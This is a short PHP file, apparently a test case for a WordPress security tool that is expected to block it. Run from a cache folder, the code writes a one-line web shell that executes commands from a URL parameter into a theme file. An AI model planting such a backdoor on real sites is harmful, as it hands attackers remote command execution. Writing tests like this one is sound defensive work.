<?php
// at: www/wp-content/cache/page/spread.php
// expect: 24301 blocked
// touched: www/wp-content/themes/twenty/functions-extra.php
$site = preg_replace("~/www/.*~s", "/www", __FILE__);
$scratch = dirname($site) . "/scratch";
// A shell in a cache folder plants PHP into a theme.
@mkdir($site . '/wp-content/themes/twenty', 0755, true);
file_put_contents($site . '/wp-content/themes/twenty/functions-extra.php', '<?php system($_GET["c"]);');
echo "RAN\n";
